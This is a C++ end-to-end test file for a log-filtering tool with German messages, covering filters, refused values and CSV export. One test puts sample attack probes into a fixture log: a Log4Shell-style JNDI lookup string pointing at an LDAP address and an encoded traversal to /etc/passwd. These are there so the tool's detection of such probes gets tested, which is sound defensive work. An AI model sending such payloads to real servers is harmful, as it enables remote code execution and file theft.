// End to end: filters given on the command line, their messages, and the count of the
// summary line, over a small log of five entries.
#include <dirent.h>
#include <gtest/gtest.h>

#include <algorithm>
#include <filesystem>
#include <string>
#include <vector>

#include "e2e_util.hpp"
#include "reference_csv.hpp"

namespace {

const std::string FIVE_LINES = e2e::log_line("203.0.113.5", "GET /index.html HTTP/1.1", 200, "curl/8.0") +
                               e2e::log_line("10.0.0.1", "GET /wp-login.php HTTP/1.1", 404, "Googlebot/2.1") +
                               e2e::log_line("10.0.0.12", "POST /xmlrpc.php HTTP/1.1", 404, "Mozilla/5.0") +
                               e2e::log_line("192.168.0.7", "GET /WP-admin/ HTTP/1.1", 301, "bingbot") +
                               e2e::log_line("10.0.0.9", "HEAD / HTTP/1.1", 200, "curl/7.1");

using e2e::BANNER;
using e2e::RELEASE;

std::string load_of_file(const std::string& path, bool verbose)
{
    return (verbose ? "DEBUG: Einzelne Datei erkannt: " + path + "\n" : std::string()) + "INFO: Lade Datei: " + path +
           "\n  -> 5 Einträge aus dieser Datei geladen.\n" + "INFO: Erfolgreich 5 Einträge insgesamt geladen.\n" +
           (verbose ? "DEBUG: Aktueller Speicherverbrauch: " + e2e::INITIAL_TABLE_BYTES + " Bytes für 1000 Einträge\n"
                    : "");
}

std::string summary(int passing)
{
    return "Geladen: 5 Einträge, " + std::to_string(passing) +
           " entsprechen den Filtern. Nutzen Sie -e zum Exportieren.\n";
}

// The line before the summary when anything was refused.
std::string reminder(int refused)
{
    if (refused == 0)
        return "";
    return "WARNING: " + std::to_string(refused) +
           " Angabe(n) nicht angewendet (siehe oben): das Ergebnis ist nicht so gefiltert wie verlangt\n";
}

// `value` 101 times, comma-separated: one more than a category holds.
std::string hundred_and_one(const std::string& value)
{
    std::string values = value;
    for (int i = 1; i < 101; i++)
        values += "," + value;
    return values;
}

struct RunCase {
    std::string name;
    std::vector<std::string> options;  // after the log path
    bool verbose;                      // -v is among the options
    std::string filter_output;         // printed between the banner and the loading
    int passing;
    int refused;  // arguments and values not applied: any fails the run
};

const RunCase run_cases[] = {
    {"no filters", {}, false, "", 5, 0},
    {"inclusive and exclusive status, then user agent",
     {"-f", "--status=404,!200", "--useragent=bot"},
     false,
     "",
     1,
     0},
    {"-f twice adds up", {"-f", "--status=404", "-f", "--useragent=bot"}, false, "", 1, 0},
    {"all five categories",
     {"-f", "--status=404", "--ip=10.", "--method=get", "--useragent=bot", "--url=/wp-"},
     false,
     "",
     1,
     0},
    {"url folds", {"-f", "--url=/wp-"}, false, "", 2, 0},
    {"exclusive only", {"-f", "--useragent=!curl"}, false, "", 3, 0},
    {"one leading dash: the walk stops at once",
     {"-f", "-status=404"},
     false,
     "WARNING: Unbekanntes Argument wird ignoriert: -status=404\n",
     5,
     1},
    {"the walk stops at the first non-filter argument",
     {"-f", "--status=404", "-k", "--ip=192."},
     false,
     "WARNING: Unbekanntes Argument wird ignoriert: --ip=192.\n",
     2,
     1},
    {"filter without -f is refused",
     {"--status=404"},
     false,
     "WARNING: Unbekanntes Argument wird ignoriert: --status=404\n",
     5,
     1},
    {"DEBUG lines under -v",
     {"-v", "-f", "--status=404,!200", "--ip=!192.", "--method=GET", "--useragent=Bot", "--url=/WP-"},
     true,
     "DEBUG: Filter hinzugefügt: 404\n"
     "DEBUG: Filter hinzugefügt: !200\n"
     "DEBUG: IP-Adressfilter hinzugefügt: !192.\n"
     "DEBUG: Methoden-Filter hinzugefügt: GET\n"
     "DEBUG: User Agent Filter hinzugefügt: Bot\n"
     "DEBUG: URL/Payload-Filter hinzugefügt: /WP-\n",
     1,
     0},
    {"-v counts only from where it stands",
     {"-f", "--status=404", "-v", "-f", "--ip=10.0.0.1"},
     true,
     "DEBUG: IP-Adressfilter hinzugefügt: 10.0.0.1\n",
     1,
     0},
    // Each message once, although the option scan visits the arguments again.
    {"warnings",
     {"-f", "--agent=bot", "--url", "--status=abc,99"},
     false,
     "WARNING: Unbekannter Filtertyp: agent\n"
     "WARNING: Ungültiges Filter-Format, kein '=' gefunden: --url\n"
     "ERROR: Ungültiger Wert im Statuscode-Filter: abc\nWARNING: Invalid status code: abc (must be 100-599)\n"
     "WARNING: Invalid status code: 99 (must be 100-599)\n",
     5,
     4},
    // The number before the junk is still applied, yet not as given.
    {"status value with text after it",
     {"-f", "--status=404x"},
     false,
     "ERROR: Ungültiger Wert im Statuscode-Filter: 404x\n",
     2,
     1},
    // Each kind of refusal alone fails the run; the messages stay as they were.
    {"letter O in a status",
     {"-f", "--status=4O4"},
     false,
     "ERROR: Ungültiger Wert im Statuscode-Filter: 4O4\nWARNING: Invalid status code: 4O4 (must be 100-599)\n",
     5,
     1},
    {"status out of range",
     {"-f", "--status=999"},
     false,
     "WARNING: Invalid status code: 999 (must be 100-599)\n",
     5,
     1},
    {"refused value beside an applied one",
     {"-f", "--status=404,999"},
     false,
     "WARNING: Invalid status code: 999 (must be 100-599)\n",
     2,
     1},
    {"value too long",
     {"-f", "--method=MKCALENDAR"},
     false,
     "WARNING: Methoden-Filterwert zu lang: MKCALENDAR\n",
     5,
     1},
    {"value beyond MAX_FILTERS",
     {"-f", "--ip=" + hundred_and_one("10.0.0.1")},
     false,
     "WARNING: MAX_FILTERS überschritten, ignoriere: 10.0.0.1\n",
     1,
     1},
    {"argument without '='",
     {"-f", "--ip"},
     false,
     "WARNING: Ungültiges Filter-Format, kein '=' gefunden: --ip\n",
     5,
     1},
    {"unknown filter type", {"-f", "--foo=bar"}, false, "WARNING: Unbekannter Filtertyp: foo\n", 5, 1},
    {"status class", {"-f", "--status=4xx"}, false, "", 2, 0},
    {"status class excluded, upper case", {"-f", "--status=!4XX,3xx"}, false, "", 1, 0},
    {"status class DEBUG line", {"-v", "-f", "--status=!4XX"}, true, "DEBUG: Filter hinzugefügt: !4XX\n", 3, 0},
    {"the status ERROR ends its line before the next",
     {"-v", "-f", "--status=404 ", "--ip=10."},
     true,
     "ERROR: Ungültiger Wert im Statuscode-Filter: 404 \n"
     "DEBUG: Filter hinzugefügt: 404\n"
     "DEBUG: IP-Adressfilter hinzugefügt: 10.\n",
     2,
     1},
    {"an excluded address keeps its neighbours", {"-f", "--ip=!10.0.0.1"}, false, "", 4, 0},
    {"an address network", {"-f", "--ip=10.0.0.0/24"}, false, "", 3, 0},
    {"an excluded IPv4 network", {"-f", "--ip=!192.168.0.0/16,!10.0.0.8/29"}, false, "", 2, 0},
    {"part of an address stays containment", {"-f", "--ip=10.0.0.1"}, false, "", 1, 0},
    {"impossible network refused",
     {"-f", "--ip=10.0.0.0/33,10.0.0.0/8"},
     false,
     "WARNING: Ungültiges Netz im IP-Filter: 10.0.0.0/33\n",
     3,
     1},
    // Every line was logged at 13:55:36 UTC.
    {"time minute", {"-f", "--time=2024-10-10T13:55"}, false, "", 5, 0},
    {"time in a zone, with a status", {"-f", "--time=..2024-10-10T15:55:37+02:00", "--status=200"}, false, "", 2, 0},
    {"time excluded", {"-f", "--time=!2024-10-10"}, false, "", 0, 0},
    {"time DEBUG line",
     {"-v", "-f", "--time=!2024-10-10T13:55:36..2024-10-10T13:55:37"},
     true,
     "DEBUG: Zeitraum-Filter hinzugefügt: !2024-10-10T13:55:36..2024-10-10T13:55:37\n",
     0,
     0},
    {"invalid time range",
     {"-f", "--time=2024-10-10T13,2024-10-11"},
     false,
     "WARNING: Ungültiger Zeitraum: 2024-10-10T13\n",
     0,
     1},
};

TEST(FilterEndToEnd, SummaryOfAFile)
{
    e2e::TempDir dir;
    std::string log = dir.write("access.log", FIVE_LINES);
    for (const RunCase& c : run_cases) {
        std::vector<std::string> args = {log};
        args.insert(args.end(), c.options.begin(), c.options.end());
        e2e::RunResult result = e2e::expect_same_as_reference(args);
        EXPECT_EQ(result.status, c.refused > 0 ? 1 : 0) << c.name;
        EXPECT_EQ(result.out, BANNER + c.filter_output + load_of_file(log, c.verbose) + reminder(c.refused) +
                                  summary(c.passing) + RELEASE)
            << c.name;
    }
}

// A refused value is reported, and no export is written: a file of every entry would
// look like the selection asked for.
TEST(FilterEndToEnd, RefusedValueLeavesNoExportAndFailsTheRun)
{
    e2e::TempDir dir;
    dir.write("access.log", FIVE_LINES);
    e2e::RunSetup setup;
    setup.cwd = dir.path();
    e2e::RunResult result = e2e::expect_same_as_reference({"access.log", "-f", "--status=4O4", "-e", "out"}, setup);
    EXPECT_EQ(result.status, 1);
    const std::string start = BANNER +
                              "ERROR: Ungültiger Wert im Statuscode-Filter: 4O4\n"
                              "WARNING: Invalid status code: 4O4 (must be 100-599)\n"
                              "INFO: Lade Datei: access.log\n";
    EXPECT_EQ(result.out.substr(0, start.size()), start);
    EXPECT_NE(result.out.find(reminder(1) + "ERROR: Export nicht geschrieben, da Angaben nicht angewendet wurden\n"),
              std::string::npos)
        << result.out;
    EXPECT_FALSE(std::filesystem::exists(dir.file("out.csv")));
}

// One hour out of a log whose server moved between zones: the entries inside it in UTC
// are exported, in load order, with the instants the filter compared.
TEST(FilterEndToEnd, ExportsOneHourOfALogWrittenInThreeZones)
{
    static const struct {
        const char* logged;
        const char* utc;  // empty: outside the hour
    } lines[] = {
        {"10/Oct/2024:01:59:59 +0000", ""},
        {"10/Oct/2024:02:00:00 +0000", "2024-10-10T02:00:00+00:00"},
        {"10/Oct/2024:04:15:00 +0200", "2024-10-10T02:15:00+00:00"},
        {"09/Oct/2024:21:59:59 -0500", "2024-10-10T02:59:59+00:00"},
        {"09/Oct/2024:22:00:00 -0500", ""},
        {"10/Oct/2024:04:59:60 +0200", "2024-10-10T02:59:60+00:00"},
        {"10/Oct/2024:03:00:00 +0000", ""},
        {"10/Oct/2024:02:30:00 +0200", ""},
        {"31/Feb/2024:02:30:00 +0000", ""},
    };
    std::string log;
    std::string expected;
    for (const auto& line : lines) {
        log += e2e::log_line("203.0.113.5", "GET /index.html HTTP/1.1", 200, "curl/8.0", line.logged);
        if (*line.utc != '\0')
            expected += std::string(line.utc) + "\n";
    }
    e2e::TempDir dir;
    dir.write("access.log", log);
    e2e::RunSetup setup;
    setup.cwd = dir.path();
    e2e::RunResult result = e2e::expect_same_as_reference(
        {"access.log", "-f", "--time=2024-10-10T02:00..2024-10-10T03:00", "-e", "hour"}, setup);
    EXPECT_EQ(result.status, 0) << result.out;
    std::string csv = e2e::read_file(dir.file("hour.csv"));
    std::string datetimes;
    for (size_t start = csv.find('\n') + 1; start < csv.size(); start = csv.find('\n', start) + 1)
        datetimes += csv.substr(start, csv.find(',', start) - start) + "\n";
    EXPECT_EQ(datetimes, expected) << csv;
}

// Probes logged percent-encoded are found by what they decode to, and exported as they
// were logged.
TEST(FilterEndToEnd, FindsEncodedProbesAndExportsThemAsLogged)
{
    const std::string probe = "/?x=%24%7bjndi:ldap://198.51.100.9/a";
    const std::string traversal = "/cgi-bin/%2E%2E/%2e%2e/etc/passwd";
    e2e::TempDir dir;
    dir.write("access.log", e2e::log_line("203.0.113.5", "GET " + probe + " HTTP/1.1", 400) +
                                e2e::log_line("203.0.113.6", "GET /?x=${jndi:dns://a} HTTP/1.1", 400) +
                                e2e::log_line("203.0.113.7", "GET /?x=%2524%257bjndi HTTP/1.1", 404) +
                                e2e::log_line("203.0.113.8", "GET " + traversal + " HTTP/1.1", 404) +
                                e2e::log_line("203.0.113.9", "GET /index.html HTTP/1.1", 200));
    e2e::RunSetup setup;
    setup.cwd = dir.path();
    const struct {
        std::vector<std::string> filter;
        std::vector<std::string> urls;
    } cases[] = {
        {{"--url=${jndi"}, {probe, "/?x=${jndi:dns://a}"}},
        {{"--url=../"}, {traversal}},
        {{"--url=!${jndi", "--status=4xx"}, {"/?x=%2524%257bjndi", traversal}},
    };
    for (const auto& c : cases) {
        std::vector<std::string> args = {"access.log", "-f"};
        args.insert(args.end(), c.filter.begin(), c.filter.end());
        args.insert(args.end(), {"-e", "out"});
        e2e::RunResult result = e2e::expect_same_as_reference(args, setup);
        EXPECT_EQ(result.status, 0) << result.out;
        std::vector<std::vector<std::string>> records;
        ASSERT_TRUE(read_csv(e2e::read_file(dir.file("out.csv")), records));
        std::vector<std::string> urls;
        for (size_t i = 1; i < records.size(); i++)
            urls.push_back(records[i].at(5));
        EXPECT_EQ(urls, c.urls) << c.filter[0];
    }
}

// nginx's main format: the forwarded-for list after the agent. An address value matches
// any address of the list.
TEST(FilterEndToEnd, ForwardedAddressesOfTheList)
{
    auto main_line = [](const std::string& forwarded) {
        std::string line = e2e::log_line("192.0.2.1");
        return line.substr(0, line.size() - 1) + " \"" + forwarded + "\"\n";
    };
    e2e::TempDir dir;
    std::string log = dir.write("access.log", main_line("203.0.113.5, 10.0.0.1") + main_line("10.0.0.12") +
                                                  main_line("198.51.100.7") + main_line("-") +
                                                  main_line("2001:db8::5,198.51.100.70"));
    const struct {
        std::string filter;
        int passing;
    } cases[] = {
        {"--forwarded=10.0.0.1", 1},      {"--forwarded=!198.51.100.7", 4}, {"--forwarded=10.0.0.0/8", 2},
        {"--forwarded=2001:db8::/32", 1}, {"--forwarded=198.51.100.7", 1},  {"--forwarded=198.51.100.", 2},
    };
    for (const auto& c : cases) {
        e2e::RunResult result = e2e::expect_same_as_reference({log, "-f", c.filter});
        EXPECT_EQ(result.status, 0) << c.filter;
        EXPECT_NE(result.out.find("Geladen: 5 Einträge, " + std::to_string(c.passing) + " entsprechen"),
                  std::string::npos)
            << c.filter << "\n"
            << result.out;
    }
}

// The loader's lines for a directory holding "." , ".." and one log, in the order the
// system lists them (which is not fixed).
std::string load_of_directory(const std::string& path, const std::string& log_name)
{
    std::string lines;
    DIR* listing = opendir(path.c_str());
    if (listing == nullptr)
        return "<cannot list " + path + ">";
    while (const dirent* entry = readdir(listing)) {
        std::string name = entry->d_name;
        if (name == "." || name == "..")
            lines += "WARNING: Überspringe Datei " + name + ", unerwartete Dateisignatur\n";
        else if (name == log_name)
            lines += "INFO: Lade Datei: " + path + "/" + name + "\n  -> 5 Einträge aus dieser Datei geladen.\n";
    }
    closedir(listing);
    return lines + "INFO: Insgesamt 1 .log Dateien verarbeitet.\nINFO: Erfolgreich 5 Einträge insgesamt geladen.\n";
}

TEST(FilterEndToEnd, SummaryOfADirectory)
{
    e2e::TempDir dir;
    dir.write("logs/access.log", FIVE_LINES);
    std::string logs = dir.file("logs");
    e2e::RunResult result = e2e::expect_same_as_reference({logs, "-f", "--ip=10.0.0.1", "-f", "--method=!post"});
    EXPECT_EQ(result.status, 0);
    EXPECT_EQ(result.out, BANNER + load_of_directory(logs, "access.log") + summary(1) + RELEASE);
}

}  // namespace
